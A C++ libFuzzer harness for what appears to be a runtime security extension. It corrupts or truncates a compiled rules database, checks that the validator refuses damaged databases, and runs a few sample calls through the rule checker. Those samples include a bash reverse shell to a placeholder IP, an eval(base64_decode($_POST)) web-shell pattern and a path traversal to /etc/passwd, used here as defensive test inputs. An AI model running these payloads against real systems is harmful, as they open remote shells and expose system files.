// Fuzz target of the database bound to an image. The base is what
// make-database wrote for the example rules (CHECK_CHAIN_RULES and the
// ".rules.v2" beside it, made by the build). Each input is a list of 5-byte
// patches (offset u32 modulo the file size, XOR byte), or, when its first
// byte is 0xFF, a cut of the file at the offset its next four bytes give.
//
// Patches that leave the compiled Hyperscan databases and the functions' bit
// sets alone get the index's CRC made good again, so that the structural
// checks behind it are what refuses or accepts the file; a patch inside a
// database or a bit set keeps its CRC, and it must be refused (Hyperscan's
// bytecode cannot be checked in place: the CRC is what vouches for it). The file is
// installed beside its image and a few calls are judged (a worker checks a
// database at its first use). No crash, hang or sanitizer report may follow.
#include <fcntl.h>
#include <unistd.h>

#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <string>
#include <utility>
#include <vector>

#include "dumper/image.h"
#include "runtime/database/bound.h"
#include "runtime/database/bound_layout.h"
#include "runtime/include/ovra_ext.h"
#include "runtime/storage/paths.h"
#include "support/scratch.h"

namespace {

using namespace bound_layout;

struct Base {
  test_support::TempDir dir{"bound-db-fuzz"};
  std::string opts;
  std::string bytes;
  std::vector<std::pair<uint64_t, uint64_t>> databases;  // [begin, end) of each one and of each bit set
};

std::string read_all(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}

Base& base() {
  static Base* b = [] {
    auto* out = new Base;
    out->opts = out->dir.path().string() + "/";
    const std::string rules = CHECK_CHAIN_RULES;
    out->bytes = read_all(rules + ".v2");
    std::ofstream(out->opts + ".rules", std::ios::binary) << read_all(rules);
    std::ofstream(out->opts + ".ovra-lock") << "";
    if (out->bytes.size() < sizeof(BoundHeader) || !ovra_internal::set_options_dir(out->opts.c_str())) std::abort();
    BoundHeader h;
    std::memcpy(&h, out->bytes.data(), sizeof h);
    for (uint32_t i = 0; i < h.function_count; ++i) {
      BoundFunction f;
      std::memcpy(&f, out->bytes.data() + h.functions + uint64_t{i} * sizeof f, sizeof f);
      if (f.database != 0) out->databases.emplace_back(f.database, f.database + f.database_size);
      out->databases.emplace_back(f.always, f.always + 8ull * h.words);
    }
    return out;
  }();
  return *b;
}

bool inside_database(const Base& b, uint64_t off) {
  for (const auto& [begin, end] : b.databases) {
    if (off >= begin && off < end) return true;
  }
  return false;
}

void fix_crc(std::string& bytes) {
  if (bytes.size() < sizeof(BoundHeader)) return;
  BoundHeader h;
  std::memcpy(&h, bytes.data(), sizeof h);
  if (h.index_size < sizeof h || h.index_size > bytes.size()) return;
  std::memset(&bytes[offsetof(BoundHeader, index_crc)], 0, 4);
  const uint32_t crc = ovra_crc32(bytes.data(), static_cast<int32_t>(h.index_size), 0);
  std::memcpy(&bytes[offsetof(BoundHeader, index_crc)], &crc, 4);
}

}  // namespace

extern "C" int LLVMFuzzerTestOneInput(const uint8_t* data, size_t size) {
  Base& b = base();
  std::string bytes = b.bytes;
  bool in_database = false;
  bool changed = false;
  if (size >= 5 && data[0] == 0xFF) {
    uint32_t at;
    std::memcpy(&at, data + 1, 4);
    bytes.resize(at % bytes.size());
    changed = true;
  } else {
    for (size_t i = 0; i + 5 <= size && i < 5 * 64; i += 5) {
      uint32_t at;
      std::memcpy(&at, data + i, 4);
      const uint64_t off = at % bytes.size();
      if (data[i + 4] == 0) continue;
      bytes[off] = static_cast<char>(bytes[off] ^ data[i + 4]);
      changed = true;
      in_database = in_database || inside_database(b, off);
    }
  }
  if (!in_database) fix_crc(bytes);

  // The loader's check on an aligned copy, as a mapping would give it.
  void* copy = nullptr;
  if (posix_memalign(&copy, 64, bytes.size() + 1) != 0) std::abort();
  std::memcpy(copy, bytes.data(), bytes.size());
  const auto* at = static_cast<const unsigned char*>(copy);
  const int32_t rc = ovra_internal::bound_validate(at, bytes.size(), false);
  const int32_t deep = ovra_internal::bound_validate(at, bytes.size(), true);
  std::free(copy);
  if (in_database && changed && deep == OVRA_DB_OK) std::abort();  // a damaged database accepted

  std::ofstream(b.opts + ".rules.v2", std::ios::binary | std::ios::trunc) << bytes;
  if (ovra_make_global_copy(nullptr) != OVRA_COPY_OK) std::abort();  // the image stays usable
  const int32_t status = ovra_pd_database_status();
  // A refused file is never used; an accepted one is used unless its binding
  // names another image (a patched signature, length or CRC field).
  if (rc != OVRA_DB_OK ? status == OVRA_DB_BOUND
                       : status != OVRA_DB_BOUND && status != OVRA_DB_OTHER_IMAGE && status != OVRA_DB_STALE) {
    std::abort();
  }
  static const char* const kCalls[][2] = {{"system", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1"},
                                          {"eval", "base64_decode($_POST['x'])"},
                                          {"include", "../../../../etc/passwd"},
                                          {"strlen", ""}};
  for (const auto& call : kCalls) {
    std::string subject = call[1];
    CheckResult r;
    ovra_check_chain(nullptr, &r, 0, call[0], subject.data(), subject.size(), 0, 0);
  }
  ovra_free_global_copy();
  return 0;
}
